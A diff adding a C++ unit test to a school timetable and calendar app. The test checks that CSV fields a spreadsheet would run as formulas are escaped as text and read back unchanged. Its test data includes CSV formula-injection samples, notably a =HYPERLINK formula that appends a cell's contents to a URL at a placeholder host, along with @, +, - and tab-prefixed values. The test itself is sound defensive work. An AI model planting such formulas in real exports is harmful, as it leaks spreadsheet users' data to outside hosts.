@@ -1,6 +1,7 @@
 // The CSV files of the timetable and the calendar: written and read back, read in UTF-8 (with
 // and without a byte-order mark) and Shift_JIS, a bad row reported by its line, a file that
-// holds no table (or more than the table, or days outside the year) refused.
+// holds no table (or more than the table, or days outside the year) refused, and fields a
+// spreadsheet would run as formulas written as text and read back as they were.
 
 #include "plan/csv.h"
 #include "plantest.h"
@@ -290,6 +291,58 @@ TEST(Csv, ATableOfTheYearReadsWithItsYear)
     EXPECT_EQ(readCalendarCsv(calendarCsv(plan.calendar)), plan.calendar);
     // A header and nothing else is an empty calendar, taken as such.
     EXPECT_EQ(readCalendarCsv(kBom + kHead, year), SchoolCalendar{});
+}
+
+// Fields a spreadsheet would run as formulas (=HYPERLINK sends a cell's text away when clicked):
+// written after an apostrophe, so that a spreadsheet shows them as text, and read back exactly,
+// an apostrophe of the teacher's own included.
+TEST(Csv, FormulaLikeFieldsAreWrittenAsTextAndReadBackExactly)
+{
+    const QStringList texts = {
+        QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"運動会\")"),
+        QStringLiteral("+81-3-0000-0000"),
+        QStringLiteral("-"),
+        QStringLiteral("@SUM(A1:A9)"),
+        QStringLiteral("\t=1+1"),
+        QStringLiteral("\r=1+1"),
+        QStringLiteral("'=1+1"),
+        QStringLiteral("'"),
+        QStringLiteral("''"),
+        QStringLiteral("'国語"),
+        QStringLiteral("="),
+        QStringLiteral("a=b"),
+        QStringLiteral("国語"),
+    };
+    SchoolCalendar calendar;
+    Timetables timetables;
+    for (int i = 0; i < texts.size(); ++i) {
+        calendar.entries.append({QDate(2026, 10, 1).addDays(i), QDate(2026, 10, 1).addDays(i), EntryKind::Event, texts[i], 0, 0});
+        // A subject is read trimmed: the ones that begin with a TAB or a CR are the calendar's.
+        if (!texts[i].startsWith(u'\t') && !texts[i].startsWith(u'\r'))
+            timetables.base.setSubject(1 + i % 6, 1 + i / 6, texts[i]);
+    }
+    Timetable pattern;
+    pattern.name = QStringLiteral("=短縮");
+    pattern.setSubject(1, 1, QStringLiteral("-"));
+    timetables.patterns.append(pattern);
+    timetables.choices.append({QDate(2026, 6, 8), QDate(2026, 6, 13), pattern.name});
+
+    for (const QByteArray& csv : {calendarCsv(calendar), timetableCsv(timetables)}) {
+        const CsvTable written = parseCsv(decodeCsv(csv));
+        for (const QStringList& row : written.rows)
+            for (const QString& field : row)
+                EXPECT_FALSE(!field.isEmpty() && QStringLiteral("=+-@\t\r").contains(field[0]))
+                    << "a field a spreadsheet runs: " << field.toStdString();
+    }
+    const QString written = QString::fromUtf8(calendarCsv(calendar));
+    EXPECT_TRUE(written.contains(QStringLiteral(",\"'=HYPERLINK(\"\"http://example.com/?\"\"&A1,\"\"運動会\"\")\",")))
+        << written.toStdString();
+    EXPECT_TRUE(written.contains(QStringLiteral(",行事,''=1+1,"))) << written.toStdString();
+    EXPECT_EQ(readCalendarCsv(calendarCsv(calendar)), calendar);
+    EXPECT_EQ(readTimetableCsv(timetableCsv(timetables)), timetables);
+    // What a teacher wrote in a spreadsheet to keep a text as text reads as the text.
+    EXPECT_EQ(readCalendarCsv(kHead + "2026/10/10,,行事,'=A1,,\n").entries.value(0).text,
+              QStringLiteral("=A1"));
 }
 
 } // namespace
